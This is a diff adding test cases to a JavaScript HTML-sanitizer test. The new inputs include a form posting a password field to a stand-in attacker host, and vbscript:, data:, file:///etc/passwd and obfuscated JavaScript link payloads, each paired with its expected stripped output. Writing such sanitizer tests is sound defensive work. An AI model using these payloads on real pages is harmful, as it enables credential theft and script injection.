@@ -16,6 +16,14 @@ describe('sanitizeHtml', () => {
     ['<p style="color:red;background-image:url(https://t.example/p.gif)">红</p>', '<p style="color:red">红</p>'],
     ['<p style="width:expression(alert(1))">宽</p>', '<p>宽</p>'],
     ['<p style="background:\\75rl(x)">转义</p>', '<p>转义</p>'],
+    ['<form action="https://evil.example/steal"><input name="pwd"><select><option>1</option></select><textarea>备注</textarea><button>提交</button></form>', '<option>1</option>备注提交'],
+    ['<div><style>p{display:none}</style>正文</div>', '<div>正文</div>'],
+    ['<p data-track="u10001" data-src="x.png">文</p>', '<p>文</p>'],
+    ['<a href="vbscript:msgbox(1)">看看</a>', '<a>看看</a>'],
+    ['<a href="data:text/html,%3Cscript%3Ealert(1)%3C/script%3E">看看</a>', '<a>看看</a>'],
+    ['<a href="file:///etc/passwd">看看</a>', '<a>看看</a>'],
+    ['<a href=" JaVa&#x09;Script:alert(1)">看看</a>', '<a>看看</a>'],
+    ['<a href="/p/1?x=a:b">相对</a><a href="tel:4008001234">电话</a>', '<a href="/p/1?x=a:b">相对</a><a href="tel:4008001234">电话</a>'],
   ])('%s', (input, output) => {
     expect(sanitizeHtml(input)).toBe(output)
   })
